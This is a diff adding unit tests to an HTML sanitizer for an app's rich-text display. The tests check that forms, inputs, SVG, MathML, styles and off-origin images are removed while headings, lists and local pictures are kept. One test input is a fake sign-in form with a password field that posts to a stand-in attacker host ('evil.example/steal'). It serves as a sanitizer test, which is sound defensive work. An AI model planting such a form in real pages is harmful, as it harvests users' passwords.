@@ -52,6 +52,24 @@ describe('the service\'s rich text', () => {
     );
   });
 
+  it.each([
+    ['a form with a password field', '<form action="https://evil.example/steal"><p>Sign in</p><input type="password" name="p"><button>Go</button></form>', '<p>Sign in</p>Go'],
+    ['an input alone', '<p>Name <input value="x"></p>', '<p>Name </p>'],
+    ['an SVG', '<svg><a href="https://evil.example"><text>tap</text></a></svg><p>x</p>', '<p>x</p>'],
+    ['MathML', '<math><mi>x</mi></math><p>y</p>', '<p>y</p>'],
+    ['a style element and attribute', '<style>p{display:none}</style><p style="color:red">z</p>', '<p>z</p>'],
+    ['a picture from another origin', '<img src="https://tracker.example/a.png"><img src="data:image/png;base64,AAAA"><p>w</p>', '<p>w</p>'],
+  ])('keeps only what a text page is made of: drops %s', (_, markup, expected) => {
+    const html = shown(markup);
+    expect(html).toBe(expected);
+    expect(html).not.toMatch(/<(form|input|button|svg|math|style)\b|style=/);
+  });
+
+  it('keeps headings, lists, emphasis, line breaks and pictures of the app', () => {
+    const page = '<h3>Title</h3><ul><li><strong>a</strong></li></ul><ol><li><em>b</em><br>c</li></ol><img src="assets/imgs/logo.png" alt="Logo">';
+    expect(shown(page)).toBe(page);
+  });
+
   it('keeps the description of a picture and marks one without as decoration', () => {
     expect(shown('<img src="a.png" alt="Our clinic"><img src="b.png">')).toBe('<img src="a.png" alt="Our clinic"><img src="b.png" alt="">');
   });
